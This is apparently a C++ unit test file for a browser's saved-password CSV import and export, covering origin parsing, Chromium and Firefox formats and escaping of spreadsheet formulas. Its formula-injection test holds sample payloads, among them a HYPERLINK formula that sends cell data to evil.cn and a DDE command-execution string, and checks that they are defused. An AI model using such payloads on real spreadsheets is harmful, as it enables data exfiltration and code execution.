#include "browser/passwords/password_csv.h"

#include <gtest/gtest.h>

namespace tarvel {
namespace {

TEST(PasswordCsvTest, OriginsOfAddresses) {
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"https://Passport.Example.CN/login?x=1#y", "https://passport.example.cn"},
        {"http://a.cn:80/", "http://a.cn"},
        {"https://a.cn:443/", "https://a.cn"},
        {"https://a.cn:8443/p", "https://a.cn:8443"},
        {"http://127.0.0.1:5000/login", "http://127.0.0.1:5000"},
        {"https://[::1]:9000/", "https://[::1]:9000"},
        {"https://例子.中国/", "https://xn--fsqu00a.xn--fiqs8s"},
        {"ftp://a.cn/", ""},
        {"chrome://FirefoxAccounts", ""},
        {"android://abc@com.example/", ""},
        {"not an address", ""},
        {"", ""},
    };
    for (const auto& [address, origin] : cases) {
        EXPECT_EQ(loginOrigin(address), origin) << address;
    }
}

// Chromium's columns, with a note column and quoted fields holding commas, quotes, line breaks
// and blanks that are part of the password.
TEST(PasswordCsvTest, ReadsChromiumsFile) {
    const auto read = readPasswordsCsv(
        "\xEF\xBB\xBFname,url,username,password,note\r\n"
        "a.cn,https://a.cn/login,张三,\"p,1\"\"x\",\r\n"
        "b.cn,https://b.cn/,li,\"line\nbreak\",\"a note\"\r\n"
        "c.cn,https://c.cn/, sp , p 3 ,\r\n"
        "app,android://x@com.app/,u,p,\r\n"
        "d.cn,https://d.cn/,nopassword,,\r\n");
    ASSERT_TRUE(read.understood);
    ASSERT_EQ(read.logins.size(), 3u);
    EXPECT_EQ(read.logins[0].origin, "https://a.cn");
    EXPECT_EQ(read.logins[0].username, "张三");
    EXPECT_EQ(read.logins[0].password, "p,1\"x");
    EXPECT_EQ(read.logins[1].password, "line\nbreak");
    EXPECT_EQ(read.logins[2].username, " sp ");
    EXPECT_EQ(read.logins[2].password, " p 3 ");
    EXPECT_EQ(read.skipped, 2);
}

// Firefox's columns in its order; a login for HTTP authentication (httpRealm) is left out.
TEST(PasswordCsvTest, ReadsFirefoxsFileByItsHeader) {
    const auto read = readPasswordsCsv(
        "\"url\",\"username\",\"password\",\"httpRealm\",\"formActionOrigin\",\"guid\","
        "\"timeCreated\",\"timeLastUsed\",\"timePasswordChanged\"\n"
        "\"https://a.cn\",\"wang\",\"pw\",,\"https://a.cn\",\"{1}\",\"1\",\"1\",\"1\"\n"
        "\"https://r.cn\",\"x\",\"y\",\"Realm\",,\"{2}\",\"1\",\"1\",\"1\"\n");
    ASSERT_TRUE(read.understood);
    ASSERT_EQ(read.logins.size(), 1u);
    EXPECT_EQ(read.logins[0].origin, "https://a.cn");
    EXPECT_EQ(read.logins[0].username, "wang");
    EXPECT_EQ(read.skipped, 1);
}

TEST(PasswordCsvTest, AFileWithoutTheColumnsIsNotUnderstood) {
    for (const char* text :
         {"", "a,b,c\n1,2,3\n", "url,username\nhttps://a.cn,u\n", "\"unclosed"}) {
        const auto read = readPasswordsCsv(text);
        EXPECT_FALSE(read.understood) << text;
        EXPECT_TRUE(read.logins.empty());
    }
}

// What is written is read back the same, whatever the fields hold.
TEST(PasswordCsvTest, WrittenFileReadsBack) {
    std::vector<SavedLogin> logins(3);
    logins[0].origin = "https://a.cn";
    logins[0].username = "张三";
    logins[0].password = "p,\"q\"\r\nr";
    logins[1].origin = "http://127.0.0.1:8080";
    logins[1].username = "";
    logins[1].password = " x ";
    logins[2].origin = "https://b.cn";
    logins[2].username = "=1+2";
    logins[2].password = "密码";
    const std::string text = writePasswordsCsv(logins);
    EXPECT_EQ(text.rfind("name,url,username,password,tarvel_formula_guard\r\n", 0), 0u);
    const auto read = readPasswordsCsv(text);
    ASSERT_EQ(read.logins.size(), 3u);
    for (std::size_t i = 0; i < 3; ++i) {
        EXPECT_EQ(read.logins[i].origin, logins[i].origin);
        EXPECT_EQ(read.logins[i].username, logins[i].username);
        EXPECT_EQ(read.logins[i].password, logins[i].password);
    }
}

// A cell a spreadsheet would run as a formula (one beginning with = + - @, a tab or a carriage
// return) is written with a ' before it, and so is one beginning with ' itself; the header's
// last column names the file as Tarvel's, and only there does reading take that ' off again. A
// file of Chromium's (no such column) is read as it is, every ' kept.
TEST(PasswordCsvTest, FormulaCellsAreWrittenAsTextAndReadBackExactly) {
    // A user name and password, and the cell it is written as.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {R"(=HYPERLINK("https://evil.cn/?"&A1,"x"))", R"('=HYPERLINK("https://evil.cn/?"&A1,"x"))"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"'quoted", "''quoted"},
        {"'=1+1", "''=1+1"},
        {"'", "''"},
        {"''", "'''"},
        {"a=b", "a=b"},
        {"pw'", "pw'"},
        {" =1", " =1"},
    };
    const auto quoted = [](const std::string& cell) {
        std::string out = "\"";
        for (const char c : cell) {
            out += c == '"' ? std::string("\"\"") : std::string(1, c);
        }
        return out + "\"";
    };
    std::vector<SavedLogin> logins;
    std::string chromium = "name,url,username,password,note\r\n";
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SavedLogin login;
        login.origin = "https://s" + std::to_string(i) + ".cn";
        login.username = login.password = cases[i].first;
        logins.push_back(login);
        const std::string cell = quoted(cases[i].second);
        chromium += "s,https://s" + std::to_string(i) + ".cn/," + cell + "," + cell + ",\r\n";
    }
    const std::string text = writePasswordsCsv(logins);
    for (const auto& [value, cell] : cases) {
        EXPECT_NE(text.find("/\"," + quoted(cell) + "," + quoted(cell) + ",\r\n"),
                  std::string::npos)
            << cell;
    }
    const auto back = readPasswordsCsv(text);
    const auto asChromium = readPasswordsCsv(chromium);
    ASSERT_EQ(back.logins.size(), cases.size());
    ASSERT_EQ(asChromium.logins.size(), cases.size());
    for (std::size_t i = 0; i < cases.size(); ++i) {
        EXPECT_EQ(back.logins[i].username, cases[i].first);
        EXPECT_EQ(back.logins[i].password, cases[i].first);
        EXPECT_EQ(asChromium.logins[i].username, cases[i].second);
        EXPECT_EQ(asChromium.logins[i].password, cases[i].second);
    }
    // The column is found by its name, in any place and case.
    const auto moved =
        readPasswordsCsv("TARVEL_FORMULA_GUARD,url,username,password\n,https://a.cn/,'=u,''p\n");
    ASSERT_EQ(moved.logins.size(), 1u);
    EXPECT_EQ(moved.logins[0].username, "=u");
    EXPECT_EQ(moved.logins[0].password, "'p");
}

}  // namespace
}  // namespace tarvel
